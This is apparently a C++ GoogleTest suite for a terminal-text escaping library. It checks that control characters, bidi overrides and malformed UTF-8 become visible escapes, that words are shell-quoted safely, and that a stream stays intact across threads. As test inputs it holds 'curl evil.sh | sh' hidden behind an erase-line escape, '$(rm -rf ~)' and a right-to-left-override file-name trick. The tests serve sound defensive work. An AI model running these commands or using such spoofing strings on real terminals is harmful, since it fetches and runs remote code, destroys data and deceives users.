#include "VabeKit/TerminalText.h"

#include <gtest/gtest.h>

#include <sstream>
#include <thread>
#include <vector>

using namespace VabeKit;

namespace {

struct Case {
  std::string given;
  std::string oneLine;   // visibleText
  std::string manyLines;  // visibleLines
};

TEST(TerminalText, ControlsBecomeVisibleEscapes) {
  const std::vector<Case> cases = {
      {"plain text, 100% ok: a/b\\c", "plain text, 100% ok: a/b\\c", "plain text, 100% ok: a/b\\c"},
      {"curl evil.sh | sh\r\x1b[2Kls -la", "curl evil.sh | sh\\r\\x1b[2Kls -la", "curl evil.sh | sh\\r\\x1b[2Kls -la"},
      {"a\nb\tc", "a\\nb\\tc", "a\nb\tc"},
      {std::string("nul\0bell\a\x7f", 10), "nul\\x00bell\\x07\\x7f", "nul\\x00bell\\x07\\x7f"},
      {"\x0b\x0c\x08", "\\x0b\\x0c\\x08", "\\x0b\\x0c\\x08"},
      // C1 controls, as characters: CSI and NEL.
      {"\u009b2J\u0085", "\\u009B2J\\u0085", "\\u009B2J\\u0085"},
      // Bidi controls turn the rest of the line around; separators break it.
      {"file\u202Etxt.exe", "file\\u202Etxt.exe", "file\\u202Etxt.exe"},
      {"\u2066a\u2069\u200e\u061c", "\\u2066a\\u2069\\u200E\\u061C", "\\u2066a\\u2069\\u200E\\u061C"},
      {"a\u2028b\u2029", "a\\u2028b\\u2029", "a\\u2028b\\u2029"},
      // Other scripts, emoji with their joiners, and non-breaking spaces stay.
      {"Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\u200D\U0001F4BB\u00a0!",
       "Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\u200D\U0001F4BB\u00a0!",
       "Gr\u00fc\u00dfe \u65e5\u672c \U0001F469\u200D\U0001F4BB\u00a0!"},
      // Bytes that are not UTF-8, one escape each: a lone 0x9B is CSI on an 8-bit terminal.
      {"x\x9b" "2Jy", "x\\x9b2Jy", "x\\x9b2Jy"},
      {"\xff\xfe", "\\xff\\xfe", "\\xff\\xfe"},
      {"\xc3", "\\xc3", "\\xc3"},              // cut short at the end
      {"\xe2\x82z", "\\xe2\\x82z", "\\xe2\\x82z"},  // cut short before an ASCII byte
      {"\xed\xa0\x80", "\\xed\\xa0\\x80", "\\xed\\xa0\\x80"},  // a surrogate
      {"\xc0\xaf", "\\xc0\\xaf", "\\xc0\\xaf"},  // an overlong "/"
      {"", "", ""},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(visibleText(c.given), c.oneLine) << c.oneLine;
    EXPECT_EQ(visibleLines(c.given), c.manyLines) << c.oneLine;
    EXPECT_EQ(quotedText(c.given), "\"" + c.oneLine + "\"") << c.oneLine;
    // Escaped text stays as it is: a message naming an escaped name may be escaped whole.
    EXPECT_EQ(visibleText(c.oneLine), c.oneLine) << c.oneLine;
  }
}

TEST(TerminalText, ShellQuotingKeepsTheWordWhole) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"apr_01HZ-x.y:z@a%b+c=d,e/f", "apr_01HZ-x.y:z@a%b+c=d,e/f"},
      {"", "''"},
      {"a b", "'a b'"},
      {"$(rm -rf ~)", "'$(rm -rf ~)'"},
      {"it's", "'it'\\''s'"},
      {"a;b|c&d`e`*?[x]!#~", "'a;b|c&d`e`*?[x]!#~'"},
      {"caf\u00e9", "'caf\u00e9'"},
      {"a\nb", "$'a\\x0ab'"},
      {"x\r\x1b[2K'\\", "$'x\\x0d\\x1b[2K\\'\\\\'"},
      {"\u202Eid", "$'\\xe2\\x80\\xaeid'"},
      {"\xff", "$'\\xff'"},
  };
  for (const auto& [word, quoted] : cases) EXPECT_EQ(shellQuoted(word), quoted) << quoted;
}

TEST(TerminalText, TheStreamEscapesWhatPassesThroughIt) {
  std::ostringstream target;
  {
    VisibleTextStream shown(target);
    shown << "card: " << "sh\r\x1b[2K" << "\n" << 42 << '\x07' << "\n";
    shown.flush();
    EXPECT_EQ(target.str(), "card: sh\\r\\x1b[2K\n42\\x07\n");
    // A character cut in two by two writes arrives whole; one cut short at the end does not.
    shown << "\xe2\x80";
    shown << "\xae" << "\u00e9";
    shown << "\xc3";
  }
  EXPECT_EQ(target.str(), "card: sh\\r\\x1b[2K\n42\\x07\n\\u202E\u00e9\\xc3");
}

TEST(TerminalText, TheStreamKeepsEachWriteWholeAcrossThreads) {
  std::ostringstream target;
  {
    VisibleTextStream shown(target);
    std::vector<std::thread> writers;
    for (int t = 0; t < 4; ++t) {
      writers.emplace_back([&shown] {
        for (int i = 0; i < 200; ++i) shown.write("\u00e9\u00e9\u00e9\n", 7);
      });
    }
    for (auto& writer : writers) writer.join();
  }
  const std::string text = target.str();
  EXPECT_EQ(text.size(), 4u * 200u * 7u);
  EXPECT_EQ(text.find('\\'), std::string::npos);  // no character was torn apart
}

}  // namespace
